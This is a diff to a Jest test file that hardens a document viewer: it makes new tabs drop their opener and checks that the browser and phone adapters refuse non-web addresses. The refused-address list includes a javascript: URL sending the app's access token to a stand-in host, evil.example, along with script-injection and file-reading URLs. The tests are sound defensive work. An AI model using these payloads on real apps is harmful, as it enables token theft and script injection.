@@ -60,12 +60,32 @@ const pdf: DocumentPreview = {
   fileType: 'pdf',
 };
 
+interface StubTab {
+  opener: unknown;
+  location: { replace: jest.Mock };
+}
+
 /** Stands in for the browser's window.open (the test environment has none). */
 function stubOpen(tab: { opener: unknown } | null) {
-  const open = jest.fn((_url: string, _target: string) => tab);
+  const opened: StubTab | null = tab && { ...tab, location: { replace: jest.fn() } };
+  const open = jest.fn((_url: string, _target: string) => opened);
   (window as unknown as { open: typeof open }).open = open;
-  return open;
+  return Object.assign(open, { tab: opened });
 }
+
+/** Addresses of records that must never open: they would run in the app or read its files. */
+const NOT_WEB = [
+  'javascript:fetch("//evil.example/?"+localStorage.getItem("secure_ysnt_app_access_token"))',
+  ' JavaScript:alert(1)//.pdf',
+  'java\tscript:alert(1)',
+  'data:text/html,<script>alert(1)</script>',
+  'file:///data/data/com.ysnt.app/files/secret.pdf',
+  'vbscript:msgbox(1)',
+  '//evil.example/a.pdf',
+  '/relative/a.pdf',
+  'https://',
+  '',
+];
 
 /** Lets the adapter reach its download. */
 const settle = () => new Promise((r) => setTimeout(r, 0));
@@ -112,11 +132,18 @@ describe('document viewer contract', () => {
 
 describe('document viewer in the browser', () => {
   it('opens the address in a new tab that cannot reach the app', async () => {
-    const tab = { opener: window as unknown };
-    const open = stubOpen(tab);
+    const open = stubOpen({ opener: window as unknown });
     await web.preview(pdf);
-    expect(open).toHaveBeenCalledWith(pdf.url, '_blank');
-    expect(tab.opener).toBeNull();
+    // the tab is cut from the app before it is sent anywhere
+    expect(open).toHaveBeenCalledWith('', '_blank');
+    expect(open.tab?.opener).toBeNull();
+    expect(open.tab?.location.replace).toHaveBeenCalledWith(pdf.url);
+  });
+
+  it.each(NOT_WEB)('refuses %p and opens no tab', async (url) => {
+    const open = stubOpen({ opener: window as unknown });
+    await expect(web.preview({ ...pdf, url })).rejects.toThrow('only web addresses');
+    expect(open).not.toHaveBeenCalled();
   });
 });
 
@@ -153,6 +180,14 @@ describe('document viewer on the phone', () => {
     downloads[0]?.finish({ status });
     await expect(shown).rejects.toThrow();
     if (!noActivity) expect(mockIntents).toEqual([]);
+  });
+
+  it.each(NOT_WEB)('refuses %p and fetches nothing', async (url) => {
+    jest.replaceProperty(Platform, 'OS', 'android');
+    await expect(phone.preview({ ...pdf, url })).rejects.toThrow('only web addresses');
+    await settle();
+    expect(downloads).toHaveLength(0);
+    expect(mockIntents).toEqual([]);
   });
 
   it('rejects when the transfer fails', async () => {
